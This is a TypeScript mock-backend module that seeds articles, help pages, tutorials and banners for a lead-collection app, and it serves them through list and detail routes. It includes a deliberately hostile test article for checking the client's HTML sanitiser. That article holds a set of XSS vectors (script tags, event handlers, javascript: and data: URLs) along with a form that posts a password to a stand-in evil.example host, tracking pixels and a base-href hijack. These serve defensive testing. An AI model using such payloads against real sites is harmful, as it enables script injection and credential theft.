// Articles (agreements, help centre, tutorials) and the home banners.
import { ok, pageOf, refuse } from '../api'
import { defineArea } from '../area'
import { rows } from '../controls'
import { id, integer, optional, page, text } from '../fields'
import type { ArticleRecord, BannerRecord } from '../records'
import { day } from '../state'
import * as commonApi from '../../src/contract/api/common'
import * as indexApi from '../../src/contract/api/index-group'

/**
 * Merges this area's slice into the shared State type. The seed below must fill both arrays, and
 * the controls refer to them by these same names.
 */
declare module '../state' {
  interface State {
    articles: ArticleRecord[]
    banners: BannerRecord[]
  }
}

/** The stand-in's tutorial video, one of its own files. */
export const TUTORIAL_VIDEO = 'static/video/tutorial.webm'

/** An article whose body tries everything a sanitiser must stop; each attempt would set `window.__hostile`. */
export const HOSTILE_ARTICLE_ID = 90
/**
 * The parts are joined without separators into one body. The first and last paragraphs are
 * harmless markers: both should still show after sanitising, which proves that the text around the
 * removed parts survives.
 */
export const HOSTILE_HTML = [
  '<p>正文之前</p>',
  '<script>window.__hostile = "script"</script>',
  '<img src="static/article/a1.png" onerror="window.__hostile = \'onerror\'" onload="window.__hostile = \'onload\'">',
  '<img src="data:image/png;base64,AAAA" onerror="window.__hostile = \'broken image\'">',
  '<a id="js-link" href="javascript:window.__hostile = \'link\'">脚本链接</a>',
  '<a id="data-link" href="data:text/html,&lt;script&gt;parent.__hostile = 1&lt;/script&gt;">数据链接</a>',
  '<svg onload="window.__hostile = \'svg\'"><script>window.__hostile = "svg script"</script></svg>',
  '<iframe src="javascript:parent.__hostile = \'frame\'"></iframe>',
  '<object data="data:text/html,&lt;script&gt;parent.__hostile=1&lt;/script&gt;"></object>',
  '<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form>',
  '<div id="overlay" style="position:fixed;inset:0;z-index:99999;background:red">遮罩</div>',
  '<p style="background:url(https://evil.example/track.png)">追踪</p>',
  '<img src="https://evil.example/pixel.gif" alt="像素">',
  '<video src="https://evil.example/v.webm" poster="https://evil.example/poster.png"></video>',
  '<audio src="https://evil.example/a.mp3" autoplay></audio>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<style>body { display: none }</style>',
  '<details open ontoggle="window.__hostile = \'toggle\'"><summary>详情</summary></details>',
  '<p>正文之后</p>',
].join('')

/** the first id of the help articles */
export const HELP_FIRST_ID = 200
/**
 * Order matters: a title's position fixes its article id and date. These 23 titles take ids 200 to
 * 222 and the five of categories 4 and 5 follow as 223 to 227, so inserting a title in the middle
 * shifts every later one.
 */
const DEFAULT_HELP = [
  '如何采集客源',
  '采集结果在哪里查看',
  '如何筛选有手机号的客源',
  '如何导出客源表格',
  '如何把客源保存到通讯录',
  '如何群发短信',
  '短信模板为什么需要审核',
  '如何查看短信发送记录',
  '如何查看任务统计',
  '如何删除客源',
  '附近采集的范围是多少',
  '全网采集支持哪些地图',
  '采集时可以锁屏吗',
  '如何更换采集城市',
  '为什么有的客源没有电话',
  '如何拨打客源电话',
  '如何复制号码添加微信',
  '如何查看客源详情',
  '如何搜索历史记录',
  '如何清空搜索历史',
  '采集次数用完怎么办',
  '如何分享给好友',
  '客源数据多久更新',
]
/** category id and title of each help article, in the order of their ids */
export const HELP_ARTICLES: ReadonlyArray<readonly [number, string]> = [
  ...DEFAULT_HELP.map((title) => [3, title] as const),
  [4, '如何注册账号'],
  [4, '忘记密码怎么办'],
  [4, '如何修改绑定手机号'],
  [5, '如何开通会员'],
  [5, '会员可以享受哪些服务'],
]

/**
 * Both arguments go into the markup as they are, without escaping; the callers here pass only
 * fixed texts from this module.
 */
function html(title: string, body: string): string {
  return `<h3>${title}</h3><p>${body}</p>`
}

/**
 * The given fields are spread last and so win over the defaults; a key passed explicitly as
 * undefined would also replace its default. It doubles as the row template of the articles
 * control.
 */
function article(fields: Partial<ArticleRecord> = {}): ArticleRecord {
  return {
    id: 0,
    title: '',
    category_id: 1,
    grade: 1,
    is_recommend: 0,
    type: 1,
    img_url: '',
    add_time: day(0),
    content: '',
    ...fields,
  }
}

/**
 * Ids must stay unique across the groups, because the detail route takes the first match: fixed
 * pages use 1 to 9, the hostile article 90, tutorials 100 to 111 and help articles 200 upwards.
 */
function seedArticles(): ArticleRecord[] {
  const fixed: Array<[number, string, string]> = [
    [1, '关于我们', 'Zorvane 帮助销售人员从公开地图数据中找到本地商户线索。'],
    [2, '用户注册协议', '欢迎注册使用本应用。注册即表示您同意遵守本协议的全部条款。'],
    [3, '隐私政策', '我们仅为提供服务收集必要的信息，并采取措施保护您的个人信息。'],
    [8, '提现规则', '提现申请提交后将在 1-3 个工作日内处理，单笔提现不低于 10 元。'],
    [9, '注销账号须知', '账号注销后，账号下的全部数据将被删除且无法恢复。'],
  ]
  // Category 1, grade 1 and the date day(0) come from the defaults, so these pages tie on date and
  // the list orders them by id.
  const list = fixed.map(([id, title, body]) => article({ id, title, content: html(title, body) }))
  // the help centre: categories 3 ("默认", 23 articles, three pages), 4 and 5, grade 2; newest first
  HELP_ARTICLES.forEach(([category, title], i) => {
    list.push(
      article({
        id: HELP_FIRST_ID + i,
        title,
        category_id: category,
        grade: 2,
        add_time: day(40 - i),
        content:
          html(title, `${title}：请按以下步骤操作。`) +
          (i === 0 ? '<p><IMG src="static/article/a1.png"></p><p>如仍有疑问，请联系客服。</p>' : ''),
      }),
    )
  })
  // tutorials: category 6, grade 2; newest first
  for (let i = 0; i < 12; i++) {
    // For i = 3 this gives id 103, lesson 4, picture a1.png and day(17). Since 3 % 4 is 3, it is a
    // video article, as are lessons 8 and 12; type and body repeat the same test and must change
    // together.
    const title = `使用教程第${i + 1}课`
    const picture = `static/article/a${(i % 3) + 1}.png`
    list.push(
      article({
        id: 100 + i,
        title,
        category_id: 6,
        grade: 2,
        is_recommend: i < 3 ? 1 : 0,
        type: i % 4 === 3 ? 2 : 1,
        img_url: picture,
        add_time: day(20 - i, '09:30'),
        content:
          html(title, `第${i + 1}课：按步骤操作即可完成。`) +
          (i % 4 === 3
            ? `<video src="${TUTORIAL_VIDEO}" controls></video>`
            : `<p><IMG src="${picture}"></p>`),
      }),
    )
  }
  // Category 99 keeps it out of lists filtered by the other categories, but an unfiltered list or
  // one for grade 1 includes it.
  list.push(
    article({ id: HOSTILE_ARTICLE_ID, title: '安全测试文章', category_id: 99, content: HOSTILE_HTML }),
  )
  return list
}

/**
 * The default position is 'index', which the three seeded banners keep.
 */
function banner(fields: Partial<BannerRecord> = {}): BannerRecord {
  return { id: 0, position_id: 'index', img: '', param_type: 1, param: '', ...fields }
}

export const content = defineArea({
  name: 'content',
  // articles and banners are the same for everyone
  forgetUser: null,
  seed: () => ({
    articles: seedArticles(),
    banners: [
      banner({ id: 1, img: 'static/banner/b1.png', param_type: 1, param: '12' }),
      banner({ id: 2, img: 'static/banner/b2.png', param_type: 2, param: '100' }),
      banner({ id: 3, img: 'static/banner/b3.png', param_type: 3, param: 'www.example.com/zorvane' }),
    ],
  }),
  controls: {
    articles: rows('articles', article),
    banners: rows('banners', banner),
  },
  routes(router) {
    const filter = optional(integer())
    router.action(
      indexApi.getArticleList,
      {
        fields: {
          ...page(),
          category_id: filter,
          grade: filter,
          is_recommend: filter,
          keywords: text({ max: 50 }),
        },
      },
      ({ fields, state }) => {
        const matches = (a: ArticleRecord) =>
          (['category_id', 'grade', 'is_recommend'] as const).every(
            (name) => fields[name] === undefined || a[name] === fields[name],
          ) && a.title.includes(fields.keywords)
        const list = state.articles
          .filter(matches)
          .sort((a, b) => b.add_time.localeCompare(a.add_time) || b.id - a.id)
          .map(({ id, title, img_url, type, add_time, category_id }) => ({
            id,
            title,
            image: img_url,
            img_url,
            type,
            add_time,
            category_id,
          }))
        return ok(pageOf(list, fields))
      },
    )

    router.action(indexApi.getArticleInfo, { fields: { id: id() } }, ({ fields, state }) => {
      const found = state.articles.find((a) => a.id === fields.id)
      if (!found) return refuse('文章不存在')
      const { title, content, add_time, img_url, type } = found
      return ok({ id: found.id, title, content, add_time, img_url, type })
    })

    router.action(
      commonApi.getBannerList,
      { fields: { position_id: text({ required: '缺少广告位', max: 50 }) } },
      ({ fields, state }) => {
        const list = state.banners
          .filter((b) => b.position_id === fields.position_id)
          .map(({ img, param_type, param }) => ({ img, param_type, param }))
        return ok({ list })
      },
    )
  },
})
